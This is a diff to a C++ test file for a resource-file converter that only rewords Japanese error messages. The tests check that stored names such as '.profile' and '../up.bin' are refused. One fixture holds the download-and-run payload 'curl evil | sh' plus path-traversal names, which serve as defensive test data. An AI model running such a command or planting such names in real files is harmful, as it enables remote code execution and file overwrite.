@@ -165,7 +165,7 @@ TEST_F(ConvertResourceTest, HiddenStoredNameIsRefusedAndTheFileOfThatNameStays)
     WriteBytes("r.fx", ResourceBytes(".profile", "curl evil | sh"));
     StatusLog Status;
     EXPECT_THROW_MSG(ConvertResource("r.fx", true, Status.Sink()), EConversionError,
-                     "格納されたファイル名「.profile」は「.」で始まっています。隠しファイルの名前で、"
+                     "格納された名前「.profile」は「.」で始まっています。隠しファイルの名前で、"
                      "リソースファイルが格納する名前ではないので、書き出しません");
     EXPECT_EQ(ReadBytes(".profile"), "export PATH=/usr/bin");
     EXPECT_EQ(FilesHere(), (std::set<std::string>{".profile", "r.fx"}));
@@ -264,10 +264,10 @@ INSTANTIATE_TEST_SUITE_P(
         RefusalCase{"NameCutOffByShortFile", ResourceBytes("OUT.BIN", "").substr(0, 70), ShortHeader},
         RefusalCase{"NoStoredName", ResourceBytes("", "data"), "リソースファイルに出力ファイル名が格納されていません"},
         RefusalCase{"PathInStoredName", ResourceBytes("../up.bin", "data"),
-                    "格納されたファイル名「../up.bin」にパスの区切り (\\ / :) が含まれています"},
-        RefusalCase{"DotDot", ResourceBytes("..", "data"), "格納されたファイル名「..」はファイル名に使えません"},
+                    "格納された名前「../up.bin」にパスの区切り (\\ / :) が含まれています"},
+        RefusalCase{"DotDot", ResourceBytes("..", "data"), "格納された名前「..」はファイル名に使えません"},
         RefusalCase{"NotShiftJis", ResourceBytes("BAD\x80", "data"),
-                    "格納されたファイル名が正しい Shift-JIS ではありません"}),
+                    "格納された名前が正しい Shift-JIS ではありません"}),
     [](const auto& Info) { return std::string(Info.param.Case); });
 
 // ---- the entry of a listing: the header and the size, nothing written ----
